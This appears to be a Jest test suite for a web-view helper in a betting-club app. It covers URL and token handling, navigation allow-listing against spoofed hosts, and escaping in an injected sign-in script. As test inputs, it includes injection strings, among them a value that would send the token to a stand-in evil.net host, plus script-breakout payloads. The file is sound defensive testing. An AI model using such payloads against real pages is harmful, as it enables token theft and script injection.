import vm from 'node:vm';

import {
  decideNavigation,
  isSiteOrigin,
  parsePageMessage,
  planWebView,
  signInScript,
} from '../webViewAddress';

const BASE = 'https://www.korvanta.com';
const DOMAINS = ['korvanta.com', 'lumark.com.au', 'lumarkbet.com.au', 'lumark.com'];

describe('the addresses of a web view', () => {
  it.each([
    // url, passApiToken, token, target, first page
    ['/club/7/statement', false, 'tok', `${BASE}/club/7/statement?mobile=true`, BASE],
    [
      '/terms?webview=true',
      false,
      null,
      `${BASE}/terms?webview=true&mobile=true`,
      `${BASE}/terms?webview=true&mobile=true`,
    ],
    ['/club/7/bet', true, 'a b/c', `${BASE}/club/7/bet?mobile=true&apiToken=a%20b%2Fc`, BASE],
    ['/club/7/bet', true, null, `${BASE}/club/7/bet?mobile=true`, `${BASE}/club/7/bet?mobile=true`],
    [
      'https://help.example.org/page',
      false,
      'tok',
      'https://help.example.org/page',
      'https://help.example.org/page',
    ],
    [
      'https://bets.lumarkbet.com.au/slip?x=1',
      true,
      'tok',
      'https://bets.lumarkbet.com.au/slip?x=1&apiToken=tok',
      'https://bets.lumarkbet.com.au/slip?x=1&apiToken=tok',
    ],
    [
      '/passthrough/lumark?club=7',
      false,
      'tok',
      `${BASE}/passthrough/lumark?club=7&mobile=true`,
      BASE,
    ],
  ])('%s (passApiToken %s, token %s)', (url, passApiToken, token, target, firstPage) => {
    const plan = planWebView({ url, passApiToken, token, baseUrl: BASE, domains: DOMAINS });
    expect(plan.target).toBe(target);
    expect(plan.firstPage).toBe(firstPage);
    expect(plan.signsIn).toBe(firstPage === BASE);
    expect(plan.passthrough).toBe(url.includes('/passthrough'));
    expect(plan.tokenWithheld).toBe(false);
  });
});

describe('where the member’s token may go', () => {
  it.each([
    // the site's own origin, as a full address
    ['https://www.korvanta.com/club/7/bet', true],
    ['https://WWW.korvanta.com:443/club/7/bet', true],
    // an allowed domain or a sub-domain of one, over https
    ['https://korvanta.com/x', true],
    ['https://bets.lumarkbet.com.au/slip', true],
    ['https://www.korvanta.com:8443/x', true],
    // anywhere else: the page opens without it
    ['https://help.example.org/page?x=1', false],
    ['http://help.example.org/page', false],
    ['http://www.korvanta.com/club', false],
    ['http://bets.lumarkbet.com.au/slip', false],
    ['https://evilkorvanta.com/', false],
    ['https://korvanta.com.evil.net/', false],
    ['https://korvanta.com@evil.net/', false],
    ['https://evil.net\\@korvanta.com/', false],
    ['https://evil.net#@korvanta.com/', false],
    ['https:///', false],
  ])('%s carries it: %s', (url, carries) => {
    const plan = planWebView({
      url,
      passApiToken: true,
      token: 'se/cret',
      baseUrl: BASE,
      domains: DOMAINS,
    });

    expect(plan.target).toBe(
      carries ? `${url}${url.includes('?') ? '&' : '?'}apiToken=se%2Fcret` : url,
    );
    expect(plan.tokenWithheld).toBe(!carries);
    if (!carries) expect(plan.target).not.toContain('cret');
  });
});

describe('which navigations stay inside the web view', () => {
  const decide = (address: string, passthrough = false) =>
    decideNavigation(address, { passthrough, baseUrl: BASE, domains: DOMAINS });

  it.each([
    ['https://korvanta.com/club', 'allow'],
    ['https://www.korvanta.com/club', 'allow'],
    ['https://bets.lumarkbet.com.au/slip', 'allow'],
    ['https://KORVANTA.COM/', 'allow'],
    ['https://korvanta.com:8443/x', 'allow'],
    ['https://korvanta.com./x', 'allow'],
    ['https://someone:pw@korvanta.com/x', 'allow'],
    ['https://help.example.org/', 'system-browser'],
    // looks like an allowed domain, but is another host
    ['https://evilkorvanta.com/', 'system-browser'],
    ['https://korvanta.com.evil.net/', 'system-browser'],
    ['https://lumark.com.au.evil.net/', 'system-browser'],
    ['https://korvanta.com@evil.net/', 'system-browser'],
    ['https://korvanta.com:443@evil.net/', 'system-browser'],
    ['https://evil.net\\@korvanta.com/', 'system-browser'],
    ['https://evil.net#@korvanta.com', 'system-browser'],
    ['https://evil.net?q=@korvanta.com', 'system-browser'],
    ['https://evil.net/korvanta.com', 'system-browser'],
    ['https://evil.net\t.korvanta.com.x/', 'system-browser'],
    ['mailto:club@korvanta.com', 'system-browser'],
    ['not an address', 'unparseable'],
    ['https://korvanta.com:80x/', 'unparseable'],
  ])('%s: %s', (address, decision) => {
    expect(decide(address)).toBe(decision);
  });

  it('agrees with the platform URL parser on the host of every browser-style address', () => {
    for (const address of [
      'https://evil.net\\@korvanta.com/',
      'https:\\\\evil.net/',
      'https:evil.net/x',
      ' https://evil.net/ ',
      'https://ev\nil.net/',
      'HTTPS://User:Pw@Korvanta.COM:8080/a?b#c',
    ]) {
      const host = new URL(address).hostname;
      expect(decide(address)).toBe(
        host === 'korvanta.com' || host.endsWith('.korvanta.com') ? 'allow' : 'system-browser',
      );
    }
  });

  it('lets every navigation through in passthrough mode', () => {
    expect(decide('https://help.example.org/', true)).toBe('allow');
    expect(decide('not an address', true)).toBe('allow');
  });
});

describe('messages from the page', () => {
  it.each([
    ['{"type":"auth_success","status":200}', { type: 'auth_success', status: 200 }],
    ['{"type":"auth_failed","status":401}', { type: 'auth_failed', status: 401 }],
    [
      '{"type":"auth_error","error":"Network request failed"}',
      { type: 'auth_error', error: 'Network request failed' },
    ],
    ['{"type":"resize","height":300}', { type: 'other' }],
    ['[1,2]', { type: 'other' }],
    ['null', { type: 'other' }],
  ])('%s', (data, message) => {
    expect(parsePageMessage(data)).toEqual(message);
  });

  it('raises on text that is not JSON', () => {
    expect(() => parsePageMessage('auth_success')).toThrow(SyntaxError);
  });

  it.each([
    [`${BASE}/`, true],
    [`${BASE}/club/7?x=1`, true],
    ['https://WWW.korvanta.com:443/', true],
    ['http://www.korvanta.com/', false],
    ['https://www.korvanta.com:8443/', false],
    ['https://korvanta.com/', false],
    ['https://www.korvanta.com.evil.net/', false],
    ['https://evil.net\\@www.korvanta.com/', false],
    ['about:blank', false],
    ['', false],
  ])('a message from %s is trusted: %s', (url, trusted) => {
    expect(isSiteOrigin(url, BASE)).toBe(trusted);
  });
});

interface SandboxRun {
  requests: { url: string; init: Record<string, unknown> }[];
  messages: unknown[];
  reloads: number;
}

/** Runs the sign-in script as a page would, with a stand-in fetch answering `answer`. */
async function runSignInScript(
  script: string,
  href: string,
  answer: { status: number } | Error,
): Promise<SandboxRun> {
  const run: SandboxRun = { requests: [], messages: [], reloads: 0 };
  const context = vm.createContext({
    window: {
      location: {
        href,
        reload: () => {
          run.reloads += 1;
        },
      },
      ReactNativeWebView: { postMessage: (text: string) => run.messages.push(JSON.parse(text)) },
    },
    fetch: (url: string, init: Record<string, unknown>) => {
      run.requests.push({ url, init });
      return answer instanceof Error ? Promise.reject(answer) : Promise.resolve(answer);
    },
  });
  const result = vm.runInContext(script, context);
  await new Promise((resolve) => setImmediate(resolve));
  expect(result).toBe(true);
  return run;
}

describe('the sign-in script', () => {
  it('posts the token as the form field "api-key", with cookies, and reloads on 200', async () => {
    const run = await runSignInScript(signInScript('abc123', BASE), `${BASE}/`, { status: 200 });
    expect(run.requests).toEqual([
      {
        url: `${BASE}/api/v2/auth/api`,
        init: {
          method: 'POST',
          headers: { 'Content-Type': 'application/x-www-form-urlencoded' },
          body: 'api-key=abc123',
          credentials: 'include',
        },
      },
    ]);
    expect(run.messages).toEqual([{ type: 'auth_success', status: 200 }]);
    expect(run.reloads).toBe(1);
  });

  it.each([
    'a"b',
    "a'b",
    'back\\slash\\',
    'line\u2028sep\u2029arator',
    'new\nline',
    '</script><script>alert(1)</script>',
    '"; window.location.reload(); "',
    "'); fetch('https://evil.net/?t=' + token); ('",
    'space and +plus &amp=x',
  ])('carries the token %j unchanged and does nothing else', async (token) => {
    const script = signInScript(token, BASE);
    expect(script).not.toMatch(/[\u2028\u2029]/);
    expect(script.toLowerCase()).not.toContain('</script');
    const run = await runSignInScript(script, `${BASE}/`, { status: 401 });
    expect(run.requests).toHaveLength(1);
    expect(run.requests[0].url).toBe(`${BASE}/api/v2/auth/api`);
    const form = new URLSearchParams(run.requests[0].init.body as string);
    expect([...form.entries()]).toEqual([['api-key', token]]);
    expect(run.messages).toEqual([{ type: 'auth_failed', status: 401 }]);
    expect(run.reloads).toBe(0);
  });

  it('quotes a hostile base address as well', async () => {
    const base = 'https://www.korvanta.com"+alert(1)+"';
    const run = await runSignInScript(signInScript('t', base), `${base}/`, { status: 200 });
    expect(run.requests[0].url).toBe(`${base}/api/v2/auth/api`);
  });

  it.each([204, 302, 401, 500])('reports status %i as a failed sign-in', async (status) => {
    const run = await runSignInScript(signInScript('t', BASE), `${BASE}/`, { status });
    expect(run.messages).toEqual([{ type: 'auth_failed', status }]);
    expect(run.reloads).toBe(0);
  });

  it('reports a failed request with its message', async () => {
    const run = await runSignInScript(
      signInScript('t', BASE),
      `${BASE}/`,
      new TypeError('Network request failed'),
    );
    expect(run.messages).toEqual([{ type: 'auth_error', error: 'Network request failed' }]);
  });

  it.each([`${BASE}/club/7`, BASE, `${BASE}/?x=1`, 'https://evil.net/'])(
    'does nothing on %s',
    async (href) => {
      const run = await runSignInScript(signInScript('t', BASE), href, { status: 200 });
      expect(run.requests).toEqual([]);
      expect(run.messages).toEqual([]);
    },
  );
});
